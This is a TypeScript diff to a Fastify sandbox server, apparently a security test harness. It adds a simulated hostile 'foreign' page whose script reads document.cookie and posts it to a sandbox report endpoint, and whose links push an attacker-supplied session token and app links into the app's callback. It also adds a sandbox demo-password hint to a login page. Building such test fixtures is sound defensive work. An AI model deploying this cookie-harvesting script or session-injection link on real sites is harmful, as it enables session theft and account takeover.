@@ -3,7 +3,7 @@ import type { FastifyInstance, FastifyReply, FastifyRequest } from 'fastify';
 import { SANDBOX_PATHS } from '../../src/core/settings.defaults';
 import { fenToYuan } from '../catalog';
 import { advanceWorld } from '../engine';
-import { registerUser } from '../seed';
+import { DEMO_PASSWORD, registerUser } from '../seed';
 import { pictureSvg, solidPng } from './assets';
 import { esc, hidden, page } from './html';
 import { isMobile, text, type Params } from './protocol';
@@ -19,6 +19,7 @@ export function registerPages(app: FastifyInstance, rt: Runtime): void {
   for (const [prefix, edition] of [[SANDBOX_PATHS.webA, 'A'], [SANDBOX_PATHS.webB, 'B']] as const) {
     registerWebHost(app, rt, prefix, edition);
   }
+  registerForeign(app, rt);
   registerPartner(app, rt, SANDBOX_PATHS.partnerA, 'A');
   registerPartner(app, rt, SANDBOX_PATHS.partnerB, 'B');
   for (const prefix of [SANDBOX_PATHS.callbackA, SANDBOX_PATHS.callbackB]) {
@@ -84,6 +85,34 @@ function registerWebHost(app: FastifyInstance, rt: Runtime, prefix: string, edit
   app.get(`${prefix}/*`, async (_request, reply) => sendHtml(reply, webAppHtml(rt, ed())));
 }
 
+/**
+ * A site that is not the service's: it shows what cookies it can read, reports them, and tries
+ * to hand the app a session ("?token=") and app links ("?type="), as a hostile page would.
+ */
+function registerForeign(app: FastifyInstance, rt: Runtime): void {
+  const prefix = SANDBOX_PATHS.foreign;
+  app.get(`${prefix}/page.html`, async (request, reply) => {
+    const q = request.query as Params;
+    const token = text(q, 'token') || 'foreign-token';
+    const callback = rt.urls.appCallback;
+    const link = (id: string, label: string, href: string) => `<a id="${id}" class="btn ghost" href="${esc(href)}">${esc(label)}</a>`;
+    const body = `<div class="card"><h2>合作伙伴资讯</h2><p class="muted">本页不属于${esc(rt.settings.editionA.brand)}或${esc(rt.settings.editionB.brand)}。</p>
+<div class="row"><span>本页读到的Cookie</span><span id="cookies"></span></div></div>
+${link('sendToken', '领取会员登录', `${callback}?token=${token}`)}
+${link('sendCoupon', '查看我的盈利券', `${callback}?type=coupon`)}
+${link('sendHome', '返回首页', `${callback}?type=home&mobile=13900139000`)}`;
+    const script = `var c=document.cookie;document.getElementById('cookies').textContent=c||'无';
+fetch(${JSON.stringify(prefix + '/report')}+'?cookie='+encodeURIComponent(c),{method:'POST'});`;
+    return sendHtml(reply, page('合作伙伴', body, { header: '合作伙伴资讯', colour: '#3b6fb6', script }));
+  });
+  // What the page could read; the request itself is recorded like every other.
+  app.post(`${prefix}/report`, async (request, reply) => {
+    const cookie = text(request.query as Params, 'cookie') ?? '';
+    rt.log(`[外部网站] 读到的Cookie: ${cookie || '(无)'}`);
+    return reply.code(204).send();
+  });
+}
+
 interface PartnerQuery {
   mobile: string;
   callback: string;
@@ -117,12 +146,20 @@ function registerPartner(app: FastifyInstance, rt: Runtime, prefix: string, edit
     const other = login
       ? `<p class="muted" style="text-align:center">还没有交易账户？<a href="${esc(link('register_rt.html', q))}">立即开户</a></p>`
       : `<p class="muted" style="text-align:center">已有交易账户？<a href="${esc(link('login_rt.html', q))}">直接登录</a></p>`;
+    const user = rt.world.userByMobile(q.mobile);
+    const hint = login
+      ? user && user.password === DEMO_PASSWORD
+        ? `<p class="muted" id="demoHint">沙箱演示账户，交易密码 ${DEMO_PASSWORD}</p>`
+        : ''
+      : rt.world.validated.has(q.mobile)
+        ? '<p class="muted" id="demoHint">沙箱：此号码已通过验证，设置交易密码即可开户</p>'
+        : '';
     return page(
       login ? '登录交易账户' : '开通交易账户',
       `${error ? `<div class="error" id="error">${esc(error)}</div>` : ''}<div class="card"><form method="post" action="${base}/${kind}">
 ${hidden({ callback: q.callback, mid: q.mid, rt: q.rt })}
 <label for="mobile">手机号</label><input id="mobile" name="mobile" inputmode="numeric" maxlength="11" value="${esc(q.mobile)}" placeholder="请输入手机号">
-${fields}<button type="submit" id="submit">${login ? '登录' : '开户并登录'}</button></form></div>${other}
+${fields}<button type="submit" id="submit">${login ? '登录' : '开户并登录'}</button></form>${hint}</div>${other}
 <p class="muted" style="text-align:center">${esc(brand())} 合作交易中心 · 会员号 ${esc(q.mid || '-')}</p>`,
       { header: login ? `${brand()} · 登录` : `${brand()} · 开户`, colour },
     );
